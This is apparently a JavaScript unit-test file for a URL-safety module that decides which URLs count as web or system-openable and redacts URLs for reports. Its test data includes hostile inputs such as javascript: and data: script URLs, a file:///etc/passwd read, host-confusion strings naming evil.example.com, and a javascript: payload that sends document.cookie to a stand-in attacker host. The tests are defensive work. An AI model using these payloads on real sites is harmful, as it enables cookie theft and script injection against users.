import { describeUrlForReport, isSystemOpenableUrl, isWebUrl } from './safeUrl';

describe('isWebUrl and isSystemOpenableUrl', () => {
  it.each([
    ['https://guest.example.com/a?b=c#d', true, true],
    ['HTTP://example.com', true, true],
    ['https://user:pw@example.com:8443/x', true, true],
    ['mailto:desk@example.com', false, true],
    ['tel:+34900000000', false, true],
    ['mailto:', false, false],
    ['javascript:alert(1)', false, false],
    ['JaVaScRiPt:alert(1)', false, false],
    ['file:///etc/passwd', false, false],
    ['data:text/html,<script>', false, false],
    ['intent://scan/#Intent;scheme=zxing;end', false, false],
    ['/relative/path', false, false],
    ['//example.com/protocol-relative', false, false],
    ['example.com', false, false],
    ['https://', false, false],
    ['https:///path', false, false],
    ['https://exa mple.com', false, false],
    [' https://example.com', false, false],
    ['https:\\\\evil.example.com', false, false],
    ['https://example.com\\@evil.example.com', false, false],
    ['https://example.com/\u0000', false, false],
    ['', false, false],
  ])('%j: web %s, system %s', (value, web, system) => {
    expect(isWebUrl(value)).toBe(web);
    expect(isSystemOpenableUrl(value)).toBe(system);
  });

  it.each([undefined, null, 42, { href: 'https://example.com' }])('refuses %j', (value) => {
    expect(isWebUrl(value)).toBe(false);
    expect(isSystemOpenableUrl(value)).toBe(false);
  });
});

describe('describeUrlForReport', () => {
  it.each([
    ['https://user:pw@guest.example.com/a/b?token=x#frag', 'https://guest.example.com/a/b'],
    ['javascript:fetch("https://evil.example/?c="+document.cookie)', 'javascript:'],
    ['FILE:///data/db', 'file:'],
    ['/account?token=x', '(not an absolute URL)'],
    [42, '(number)'],
    [null, '(null)'],
  ])('%j reads %j', (value, shown) => {
    expect(describeUrlForReport(value)).toBe(shown);
  });
});
